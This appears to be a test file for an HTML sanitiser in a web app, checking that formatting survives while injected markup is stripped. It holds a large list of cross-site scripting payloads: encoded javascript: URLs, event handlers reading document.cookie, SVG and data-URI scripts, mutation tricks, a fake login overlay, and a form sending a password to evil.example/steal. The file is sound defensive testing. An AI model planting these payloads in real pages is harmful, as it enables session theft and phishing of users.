// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeRichText, type RichTextRules } from './richText'

const rules: RichTextRules = { imageOrigins: ['https://api.example.com', 'https://files.example.com'] }
const clean = (html: unknown) => sanitizeRichText(html, rules)

describe('sanitizeRichText keeps formatting', () => {
  it.each([
    ['line breaks', 'a<br/>b', 'a<br>b'],
    [
      'bold, colour and alignment',
      '<b>x</b><p style="color: #c00; text-align: center">y</p>',
      '<b>x</b><p style="color: #c00; text-align: center">y</p>',
    ],
    ['a font colour', '<font color="red">红</font>', '<font color="red">红</font>'],
    [
      'a table',
      '<table><tbody><tr><td colspan="2">费用</td></tr></tbody></table>',
      '<table><tbody><tr><td colspan="2">费用</td></tr></tbody></table>',
    ],
    [
      'a picture of the service',
      '<img src="https://api.example.com/a.png" alt="图">',
      '<img src="https://api.example.com/a.png" alt="图">',
    ],
    ['a picture of the file host', '<img src="https://files.example.com/b.jpg">', '<img src="https://files.example.com/b.jpg">'],
    [
      'an absolute link, opened outside the app',
      '<a href="https://www.example.com/terms">条款</a>',
      '<a href="https://www.example.com/terms" target="_blank" rel="noopener noreferrer">条款</a>',
    ],
    ['plain text, escaped', '1 < 2 & 3', '1 &lt; 2 &amp; 3'],
  ])('%s', (_name, input, output) => {
    expect(clean(input)).toBe(output)
  })

  it('keeps a picture of the app’s own origin by its path', () => {
    expect(sanitizeRichText('<img src="/static/images/a.png">', { imageOrigins: [location.origin] })).toBe(
      `<img src="${location.origin}/static/images/a.png">`,
    )
  })

  it('treats missing content as empty', () => {
    expect(clean(undefined)).toBe('')
    expect(clean(null)).toBe('')
  })
})

describe('sanitizeRichText takes away what could take over', () => {
  it.each([
    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">登录已过期</div>', '<div>登录已过期</div>'],
    [
      'a box the size of the screen, keeping its colour',
      '<div style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; color: red">x</div>',
      '<div style="color: red">x</div>',
    ],
    ['a margin that pulls text over the screen', '<p style="margin-top:-2000px;transform:scale(40)">x</p>', '<p>x</p>'],
    ['the app’s own classes', '<div class="van-overlay page-host">x</div>', '<div>x</div>'],
    [
      'a picture sized to cover',
      '<img src="https://api.example.com/a.png" width="5000" height="5000">',
      '<img src="https://api.example.com/a.png">',
    ],
    ['an outside picture', 'a<img src="https://evil.example/pixel.png">b', 'ab'],
    ['a protocol-relative picture', 'a<img src="//evil.example/pixel.png">b', 'ab'],
    ['a picture as data', 'a<img src="data:image/png;base64,iVBORw0KGgo=">b', 'ab'],
    ['a protocol-relative link', '<a href="//evil.example/">x</a>', '<a>x</a>'],
    ['a backslash link', '<a href="/\\evil.example/">x</a>', '<a>x</a>'],
    ['a relative link', '<a href="/pages/my/my">x</a>', '<a>x</a>'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['a link with a password in it', '<a href="https://user:pw@evil.example/">x</a>', '<a>x</a>'],
    ['a colour value that loads', '<span style="color: url(https://evil.example/x)">x</span>', '<span>x</span>'],
    ['an important colour', '<span style="color: red !important">x</span>', '<span>x</span>'],
  ])('%s', (_name, input, output) => {
    expect(clean(input)).toBe(output)
  })
})

const ALLOWED = new Set(['BR', 'P', 'DIV', 'SPAN', 'B', 'STRONG', 'I', 'EM', 'U', 'S', 'SMALL', 'SUB', 'SUP', 'FONT', 'UL', 'OL', 'LI'])
ALLOWED.add('H1').add('H2').add('H3').add('H4').add('IMG').add('A').add('TABLE').add('THEAD').add('TBODY').add('TR').add('TD').add('TH')

/** What is wrong with sanitised markup, read back as the browser reads it; empty when nothing. */
function faults(html: string): string[] {
  const box = document.createElement('div')
  box.innerHTML = html
  const found: string[] = []
  for (const el of box.querySelectorAll('*')) {
    if (!ALLOWED.has(el.tagName)) found.push(`element ${el.tagName}`)
    for (const { name, value } of [...el.attributes]) {
      if (name.startsWith('on')) found.push(`handler ${name}`)
      if (/javascript|vbscript|data:|expression|url\(/i.test(value)) found.push(`${name}=${value}`)
    }
    const href = el.getAttribute('href')
    if (href !== null && !/^https?:\/\/[^/]/.test(href)) found.push(`href ${href}`)
    const src = el.getAttribute('src')
    if (src !== null && !rules.imageOrigins.some((origin) => src.startsWith(origin + '/'))) found.push(`src ${src}`)
    const style = el.getAttribute('style')
    if (style !== null && !/^((color|background-color|font-weight|font-style|text-align|text-decoration): [^;]+(; )?)+$/.test(style)) {
      found.push(`style ${style}`)
    }
  }
  return found
}

// The kinds of the well-known filter-evasion list, with the take-overs of this app's own screens.
const VECTORS: [string, string][] = [
  ['script element', '<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>'],
  ['javascript in an image', `<IMG SRC="javascript:alert('XSS');">`],
  ['no quotes and no semicolon', `<IMG SRC=javascript:alert('XSS')>`],
  ['case-insensitive scheme', `<IMG SRC=JaVaScRiPt:alert('XSS')>`],
  ['HTML entities', '<IMG SRC=javascript:alert(&quot;XSS&quot;)>'],
  ['grave accents', '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>'],
  ['malformed A tag', '<a onmouseover="alert(document.cookie)">xxs link</a>'],
  ['malformed IMG tag', '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>'],
  ['fromCharCode', '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>'],
  ['default SRC with onmouseover', `<IMG SRC=# onmouseover="alert('xxs')">`],
  ['empty SRC with onerror', '<IMG SRC= onmouseover="alert(\'xxs\')">'],
  ['onerror without SRC', '<IMG onmouseover="alert(\'xxs\')">'],
  ['onerror alert', '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>'],
  [
    'encoded onerror',
    '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  ],
  [
    'decimal character references',
    '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  ],
  [
    'decimal references without semicolons',
    '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>',
  ],
  [
    'hexadecimal references',
    '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  ],
  ['embedded tab', `<IMG SRC="jav\tascript:alert('XSS');">`],
  ['embedded encoded tab', `<IMG SRC="jav&#x09;ascript:alert('XSS');">`],
  ['embedded newline', `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`],
  ['embedded carriage return', `<IMG SRC="jav&#x0D;ascript:alert('XSS');">`],
  ['null character', '<IMG SRC=java\0script:alert("XSS")>'],
  ['spaces and meta characters before the scheme', `<IMG SRC=" &#14;  javascript:alert('XSS');">`],
  ['non-alphanumeric after the tag name', '<SCRIPT/XSS SRC="https://xss.example/xss.js"></SCRIPT>'],
  ['body onload with odd characters', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
  ['extraneous open brackets', '<<SCRIPT>alert("XSS");//\\<</SCRIPT>'],
  ['no closing script tag', '<SCRIPT SRC=https://xss.example/xss.js?< B >'],
  ['protocol resolution in a script tag', '<SCRIPT SRC=//xss.example/.j>'],
  ['half-open HTML', '<IMG SRC="`<javascript:alert>`(\'XSS\')"'],
  ['ending the title', '</TITLE><SCRIPT>alert("XSS");</SCRIPT>'],
  ['input image', `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`],
  ['body image', `<BODY BACKGROUND="javascript:alert('XSS')">`],
  ['image dynsrc', `<IMG DYNSRC="javascript:alert('XSS')">`],
  ['image lowsrc', `<IMG LOWSRC="javascript:alert('XSS')">`],
  ['list-style-image', `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`],
  ['SVG onload', `<svg/onload=alert('XSS')>`],
  ['SVG inside an image', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['BGSOUND', `<BGSOUND SRC="javascript:alert('XSS');">`],
  ['LINK stylesheet', `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`],
  ['remote style sheet', "<STYLE>@import'https://xss.example/xss.css';</STYLE>"],
  ['style attribute with expression', `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`],
  ['style element with script type', `<STYLE TYPE="text/javascript">alert('XSS');</STYLE>`],
  ['style with a background image', `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`],
  [
    'style with unicode escapes',
    `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029">`,
  ],
  ['style expression on a div', `<DIV STYLE="width: expression(alert('XSS'));">`],
  ['META refresh', `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`],
  ['META refresh with data', '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">'],
  ['IFRAME', `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`],
  ['IFRAME event', '<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>'],
  ['FRAMESET', `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`],
  ['TABLE background', `<TABLE BACKGROUND="javascript:alert('XSS')">`],
  ['TD background', `<TABLE><TD BACKGROUND="javascript:alert('XSS')">`],
  ['BASE tag', `<BASE HREF="javascript:alert('XSS');//">`],
  ['OBJECT tag', '<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.example/scriptlet.html"></OBJECT>'],
  [
    'EMBED of an SVG',
    '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  ],
  ['A link to data', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['A link with an encoded scheme', '<a href="javas&#99;ript:alert(1)">x</a>'],
  ['A link with a control character', '<a href="&#1;javascript:alert(1)">x</a>'],
  ['form posting elsewhere', '<form action="https://evil.example/steal"><input name="pw" type="password"><button>登录</button></form>'],
  ['MathML link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['template mutation', '<template><img src=x onerror=alert(1)></template>'],
  ['DOM clobbering by id and name', '<img id="config" name="apiBaseUrl" src="https://api.example.com/a.png">'],
  [
    'a fixed overlay',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff"><a href="https://evil.example/login">重新登录</a></div>',
  ],
  ['an outside picture', '<img src="https://evil.example/pixel.gif?who=me">'],
  ['a protocol-relative link', '<a href="//evil.example/">x</a>'],
]

describe('sanitizeRichText against script injection', () => {
  it.each(VECTORS)('%s comes out harmless', (_name, input) => {
    expect(faults(clean(input))).toEqual([])
  })
})
